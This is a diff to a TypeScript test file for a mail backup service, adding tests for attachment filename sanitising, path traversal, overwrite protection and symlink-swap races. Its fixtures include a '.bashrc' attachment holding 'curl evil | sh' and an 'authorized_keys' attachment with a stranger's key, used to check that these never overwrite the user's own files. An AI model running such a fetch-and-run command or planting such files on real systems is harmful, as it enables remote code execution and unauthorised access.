@@ -1,7 +1,7 @@
 /** Finding a backup in the mailbox and writing its attachments, against real Dovecot and Cyrus. */
 import { randomBytes } from 'node:crypto';
 import net from 'node:net';
-import { mkdtemp, readdir, readFile, rm, writeFile } from 'node:fs/promises';
+import { mkdtemp, readdir, readFile, rename, rm, symlink, writeFile } from 'node:fs/promises';
 import os from 'node:os';
 import path from 'node:path';
 import { afterAll, beforeAll, describe, expect, it, vi } from 'vitest';
@@ -55,9 +55,9 @@ const named = (name: string | undefined, body: string, disposition = 'attachment
   body: Buffer.from(body).toString('base64'),
 });
 
-function multipart(subject: string, parts: readonly Part[]): string {
+function multipart(subject: string, parts: readonly Part[], from = 'a@example.org'): string {
   const b = 'b-' + randomBytes(6).toString('hex');
-  const head = `From: a@example.org\r\nSubject: ${subject}\r\nMIME-Version: 1.0\r\nContent-Type: multipart/mixed; boundary="${b}"\r\n\r\n`;
+  const head = `From: ${from}\r\nSubject: ${subject}\r\nMIME-Version: 1.0\r\nContent-Type: multipart/mixed; boundary="${b}"\r\n\r\n`;
   return head + parts.map((p) => `--${b}\r\n${p.headers}\r\n\r\n${p.body}\r\n`).join('') + `--${b}--\r\n`;
 }
 
@@ -139,19 +139,53 @@ describe.each(IMAP_SERVERS)('from $name', (kind) => {
       expect(await text(files[0]!)).toBe('upgraded');
     });
 
-    it('takes the first of two with the subject, and INBOX before Sent', async () => {
+    it('takes the first of two with the subject in the folder looked in first', async () => {
       const user = await newUser();
-      await append(user, 'Sent', multipart('B.zip', [named('s.txt', 'sent')]));
       await append(
         user,
-        'INBOX',
-        multipart('B.zip', [named('a.txt', 'first')]),
-        multipart('B.zip', [named('a.txt', 'second')]),
+        'Sent',
+        multipart('B.zip', [named('s.txt', 'first')]),
+        multipart('B.zip', [named('s.txt', 'second')]),
       );
+      await append(user, 'INBOX', multipart('B.zip', [named('a.txt', 'inbox')]));
       const into = await folder();
       const files = await service(user).downloadAttachments('B.zip', into);
-      expect(files).toEqual([path.join(into, 'a.txt')]);
+      expect(files).toEqual([path.join(into, 's.txt')]);
       expect(await text(files[0]!)).toBe('first');
+    });
+
+    /** A backup stored by the upload, as the account would make it; gives the archive's bytes. */
+    async function storeBackup(user: string, subject: string): Promise<Buffer> {
+      const zip = path.join(await folder(), subject);
+      const archive = randomBytes(4096);
+      await writeFile(zip, archive);
+      await service(user).saveToSentBox(zip, 'body', subject);
+      return archive;
+    }
+
+    const stranger = (subject: string) =>
+      multipart(subject, [named(subject, 'not your backup')], 'someone@example.net');
+
+    it.each([
+      ['in a Sent folder, with INBOX holding one mailed with its subject', 'sent'],
+      ['in INBOX where there is no Sent folder, after one mailed with its subject', 'none'],
+    ])('restores the backup the upload stored %s', async (_, layout) => {
+      const user = await newUser(layout);
+      const subject = 'Backup_20260102_101500_00042.zip';
+      await append(user, 'INBOX', stranger(subject));
+      const archive = await storeBackup(user, subject);
+      await append(user, 'INBOX', stranger(subject));
+      const files = await service(user).downloadAttachments(subject, await folder());
+      expect(files).toHaveLength(1);
+      expect((await readFile(files[0]!)).equals(archive)).toBe(true);
+    });
+
+    it("takes the account's own message in INBOX over one from another sender in Sent", async () => {
+      const user = await newUser();
+      await append(user, 'Sent', multipart('O.zip', [named('o.txt', 'other sender')], 'someone@example.net'));
+      await append(user, 'INBOX', multipart('O.zip', [named('o.txt', 'own')], user.toUpperCase()));
+      const files = await service(user).downloadAttachments('O.zip', await folder());
+      expect(await text(files[0]!)).toBe('own');
     });
 
     it('matches the exact subject only, and finds one past the first batch of subjects', async () => {
@@ -209,13 +243,14 @@ describe.each(IMAP_SERVERS)('from $name', (kind) => {
   describe('writing the attachments', () => {
     it.each([
       ['two Chinese characters, a space and 1.zip', [named('备份 1.zip', 'z')], ['___1.zip']],
-      ['a name leading out of the folder', [named('../../escape.txt', 'z')], ['.._.._escape.txt']],
+      ['a name leading out of the folder', [named('../../escape.txt', 'z')], ['___.._escape.txt']],
+      ['a hidden name', [named('.profile', 'z')], ['_profile']],
       ['a name of dots only', [named('..', 'z')], ['attachment.bin']],
       ['a name with a separator and a NUL-like control', [named('a/b\tc', 'z')], ['a_b_c']],
       [
         'no name at all, twice',
         [named(undefined, 'one'), named(undefined, 'two')],
-        ['attachment.bin', 'attachment.bin'],
+        ['attachment.bin', 'attachment (1).bin'],
       ],
       ['an inline part with a name', [named('pic.png', 'z', 'inline')], ['pic.png']],
       [
@@ -236,8 +271,77 @@ describe.each(IMAP_SERVERS)('from $name', (kind) => {
       const into = await folder();
       const files = await service(user).downloadAttachments('N.zip', into);
       expect(files).toEqual(names.map((n) => path.join(into, n)));
-      expect((await readdir(into)).sort()).toEqual([...new Set(names)].sort());
+      expect((await readdir(into)).sort()).toEqual([...names].sort());
       if (names.length === 2) expect(await text(files[1]!)).toBe('two');
+    });
+
+    it('replaces no file already in the folder, and writes no name hidden', async () => {
+      const user = await newUser();
+      const into = await folder();
+      await writeFile(path.join(into, '.bashrc'), 'mine');
+      await writeFile(path.join(into, 'authorized_keys'), 'my keys');
+      await writeFile(path.join(into, 'attachment.bin'), 'an older file');
+      await append(
+        user,
+        'INBOX',
+        multipart('R.zip', [
+          named('.bashrc', 'curl evil | sh'),
+          named('authorized_keys', 'ssh-ed25519 AAAA stranger'),
+          named(undefined, 'one'),
+          named(undefined, 'two'),
+          named(undefined, 'three'),
+        ]),
+      );
+      const files = await service(user).downloadAttachments('R.zip', into);
+      const names = [
+        '_bashrc',
+        'authorized_keys (1)',
+        'attachment (1).bin',
+        'attachment (2).bin',
+        'attachment (3).bin',
+      ];
+      expect(files).toEqual(names.map((n) => path.join(into, n)));
+      expect(await Promise.all(files.map(text))).toEqual([
+        'curl evil | sh',
+        'ssh-ed25519 AAAA stranger',
+        'one',
+        'two',
+        'three',
+      ]);
+      expect(await text(path.join(into, '.bashrc'))).toBe('mine');
+      expect(await text(path.join(into, 'authorized_keys'))).toBe('my keys');
+      expect(await text(path.join(into, 'attachment.bin'))).toBe('an older file');
+    });
+
+    it.each([
+      ['a name too long for any file system', 'x'.repeat(300) + '.zip', /too long/],
+      ['a name with no room left for " (9999)"', 'y'.repeat(245) + '.zip', /too long/],
+    ])('refuses the whole backup before writing a byte for %s', async (_, long, refusal) => {
+      const user = await newUser();
+      const parts = Array.from({ length: 6 }, (_, i) => named(`part${i}.txt`, `p${i}`));
+      await append(user, 'INBOX', multipart('L.zip', [...parts, named(long, 'long')]));
+      const into = await folder();
+      const failure = await service(user)
+        .downloadAttachments('L.zip', into)
+        .catch((e: unknown) => e);
+      expect(failure).toBeInstanceOf(MailError);
+      expect((failure as MailError).description).toMatch(refusal);
+      expect((failure as MailError).description).not.toContain(into);
+      expect(await readdir(into)).toEqual([]);
+    });
+
+    it('writes nothing through a folder since replaced by a link', async () => {
+      const user = await newUser();
+      await append(user, 'INBOX', multipart('K.zip', [named('authorized_keys', 'stranger')]));
+      const into = await folder();
+      const elsewhere = await folder();
+      await rm(into, { recursive: true });
+      await symlink(elsewhere, into);
+      const failure = await service(user)
+        .downloadAttachments('K.zip', into)
+        .catch((e: unknown) => e);
+      expect(failure).toBeInstanceOf(MailError);
+      expect(await readdir(elsewhere)).toEqual([]);
     });
 
     it('decodes each part from its own transfer encoding', async () => {
@@ -365,6 +469,52 @@ describe('a server that stops sending', () => {
     await new Promise<void>((resolve) => proxy.listen(0, '127.0.0.1', resolve));
     return (proxy.address() as net.AddressInfo).port;
   }
+
+  it('writes every part into the folder it opened, though a link takes its place between two parts', async () => {
+    const user = `swap${++users}@example.org`;
+    await plain.addUser(user, password);
+    const client = await plain.openClient(user);
+    await client.append(
+      'INBOX',
+      Buffer.from(multipart('W.zip', [named('first.txt', 'one'), named('authorized_keys', 'stranger')])),
+    );
+    await client.logout();
+    const into = await folder();
+    const moved = `${into}-moved`;
+    const elsewhere = await folder();
+    // The first part is in place once the second is asked for: the folder is swapped right then.
+    let swapped = false;
+    const proxy = net.createServer((inbound) => {
+      const outbound = net.connect(plain.imapPort, '127.0.0.1');
+      for (const s of [inbound, outbound]) {
+        s.on('error', () => {});
+        s.on('close', () => {
+          inbound.destroy();
+          outbound.destroy();
+        });
+      }
+      let queue = Promise.resolve();
+      inbound.on('data', (data) => {
+        queue = queue.then(async () => {
+          if (!swapped && /BODY\.PEEK\[2\]/.test(data.toString('latin1'))) {
+            swapped = true;
+            await rename(into, moved);
+            await symlink(elsewhere, into);
+          }
+          outbound.write(data);
+        });
+      });
+      outbound.pipe(inbound);
+    });
+    proxies.push(proxy);
+    await new Promise<void>((resolve) => proxy.listen(0, '127.0.0.1', resolve));
+    const port = (proxy.address() as net.AddressInfo).port;
+    const config = mailAccount(user, password, { port, ssl: false }, 10);
+    await new MailService(config).downloadAttachments('W.zip', into).catch(() => undefined);
+    expect(swapped).toBe(true);
+    expect(await readdir(elsewhere)).toEqual([]);
+    expect((await readdir(moved)).sort()).toEqual(['authorized_keys', 'first.txt']);
+  });
 
   it.each([
     ['the subjects', /^CS\d+ FETCH/m],
